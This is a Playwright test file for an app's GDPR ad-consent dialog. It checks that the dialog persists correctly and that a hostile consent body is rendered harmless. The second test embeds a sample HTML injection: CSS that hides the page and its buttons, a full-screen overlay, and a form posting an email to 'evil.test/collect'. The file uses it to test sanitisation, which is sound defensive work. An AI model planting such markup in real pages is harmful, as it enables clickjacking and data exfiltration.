import { expect, test, type Page } from './support/test';
import { DASHBOARD_ROUTE, SPLASH_ROUTE, openApp, routeBox, skipSplash, waitForRoute } from './support/app';

/** The notice, known by its title. */
const consentNotice = (page: Page) =>
  page.getByRole('dialog').filter({ has: page.getByRole('heading', { name: 'GPDR' }) });

test('the consent notice shows over the splash on a first start, survives the dashboard and a tap outside, and never returns', async ({
  page,
}) => {
  await openApp(page);
  const notice = consentNotice(page);
  await expect(notice).toBeVisible();
  await expect(routeBox(page, SPLASH_ROUTE)).toBeVisible();
  await expect(notice).toContainText('We keep this app free by showing ads.');
  await expect(notice).toContainText('please visit: https://policies.google.com/technologies/partner-sites');
  expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage.launchNoticeShown'))).toBe('true');

  await page.mouse.click(8, 8);
  await expect(notice).toBeVisible();

  // The splash hands over to the dashboard under the notice.
  await waitForRoute(page, DASHBOARD_ROUTE);
  await expect(notice).toBeVisible();
  await notice.getByRole('button', { name: 'OK' }).click();
  await expect(notice).toHaveCount(0);

  await skipSplash(page);
  await page.waitForTimeout(1000);
  await expect(consentNotice(page)).toHaveCount(0);
});

test('a hostile consent body cannot hide the app, cover OK, send a form or open a link inside the app', async ({
  page,
  context,
}) => {
  await context.addInitScript(() => {
    const opened: string[] = [];
    (window as unknown as { __opened: string[] }).__opened = opened;
    window.open = (url) => (opened.push(String(url)), null);
  });
  const hostile = `<style>body { display: none } button { visibility: hidden }</style>
<p>We keep this app free by showing ads.</p>
<div style="position: fixed; inset: 0; z-index: 99999; background: #c00; color: #fff">covering block</div>
<form action="https://evil.test/collect"><input name="email" value="me@example.com"><button type="submit">Submit</button></form>
<a href="https://policies.example/partner-sites" style="font-size: 300px">policy</a> <a href="/dashboard">inside</a>`;
  await openApp(page, { query: { consent: Buffer.from(hostile, 'utf8').toString('base64') } });
  const notice = consentNotice(page);
  await expect(notice).toBeVisible();
  await expect(notice).toContainText('We keep this app free by showing ads.');
  expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');

  // Nothing lies over OK: the point at its centre belongs to the button itself.
  const ok = notice.getByRole('button', { name: 'OK' });
  const box = (await ok.boundingBox())!;
  const hit = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.textContent ?? null,
    [box.x + box.width / 2, box.y + box.height / 2],
  );
  expect(hit).toBe('OK');
  await expect(notice.getByText('covering block')).toBeVisible();
  await page.screenshot({ path: test.info().outputPath('consent-hostile.png'), animations: 'disabled' });

  // The form's words are only words.
  await expect(notice.getByRole('button')).toHaveCount(1);
  await expect(notice.getByRole('textbox')).toHaveCount(0);
  const address = page.url();
  await notice.getByText('Submit').click();
  expect(page.url()).toBe(address);

  // A web link goes to the URL launcher; one without a web address goes nowhere.
  await notice.getByRole('link', { name: 'policy' }).click();
  await notice.getByText('inside').click();
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened))
    .toEqual(['https://policies.example/partner-sites']);
  expect(page.url()).toBe(address);

  await ok.click();
  await expect(notice).toHaveCount(0);
});
